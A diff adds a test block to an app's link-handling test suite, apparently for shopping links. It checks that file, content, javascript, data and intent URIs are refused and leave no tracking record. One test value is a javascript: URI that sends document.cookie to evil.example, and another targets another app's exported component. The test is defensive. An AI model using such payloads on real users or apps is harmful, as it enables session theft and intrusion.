@@ -201,3 +201,20 @@ describe('mini-program links', () => {
     expect(wechat.miniPrograms).toEqual([]);
   });
 });
+
+describe('shopping links of refused schemes', () => {
+  it.each([
+    'file:///sdcard/Download/x.html',
+    'content://com.android.externalstorage.documents/x',
+    'javascript:fetch("//evil.example/"+document.cookie)',
+    'data:text/html;base64,PHNjcmlwdD4=',
+    'intent://x#Intent;component=com.other.app/.Exported;end',
+  ])('%s opens nothing and records no track', async (address) => {
+    const login = await signedIn(1);
+    Object.assign(phone, { android: true, schemes: ['file', 'content', 'javascript', 'data', 'intent'] });
+    await openShoppingLink({ native: 1, view: 'taobao', link: address }, login, deps);
+    expect(phone.launched).toEqual([]);
+    expect(pushed).toEqual([]);
+    expect(await tracks()).toEqual([]);
+  });
+});
